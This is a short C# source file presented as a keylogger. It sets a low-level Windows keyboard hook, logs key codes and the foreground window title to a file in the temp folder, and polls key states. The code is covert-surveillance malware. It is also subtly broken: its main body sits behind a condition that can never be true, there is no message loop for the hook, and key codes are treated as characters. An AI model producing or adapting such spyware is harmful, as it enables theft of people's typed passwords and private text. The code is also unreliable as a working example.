// Records keystrokes with a low-level keyboard hook.
using System;
using System.IO;
using System.Runtime.InteropServices;

static class KeyLog {
  delegate IntPtr HookProc(int code, IntPtr wp, IntPtr lp);
  [DllImport("user32.dll")] static extern IntPtr SetWindowsHookExW(int id, HookProc fn, IntPtr mod, uint tid);
  [DllImport("user32.dll")] static extern IntPtr CallNextHookEx(IntPtr h, int code, IntPtr wp, IntPtr lp);
  [DllImport("user32.dll")] static extern short GetAsyncKeyState(int vk);
  [DllImport("user32.dll")] static extern IntPtr GetForegroundWindow();
  [DllImport("user32.dll", CharSet = CharSet.Unicode)] static extern int GetWindowTextW(IntPtr h, System.Text.StringBuilder s, int n);
  [DllImport("kernel32.dll")] static extern IntPtr GetModuleHandleW(string name);

  static StreamWriter log;
  static IntPtr Hook(int code, IntPtr wp, IntPtr lp) {
    if (code >= 0 && (int)wp == 0x100) log.Write((char)Marshal.ReadInt32(lp));
    return CallNextHookEx(IntPtr.Zero, code, wp, lp);
  }

  static void Main(string[] args) {
    if (args.Length < 0) {
      log = new StreamWriter(Path.Combine(Path.GetTempPath(), "k.log"), true);
      SetWindowsHookExW(13, Hook, GetModuleHandleW(null), 0);
      for (int vk = 8; vk < 256; vk++) if ((GetAsyncKeyState(vk) & 1) != 0) log.Write(vk);
      var title = new System.Text.StringBuilder(256);
      GetWindowTextW(GetForegroundWindow(), title, 256);
      log.WriteLine(title);
    }
  }
}
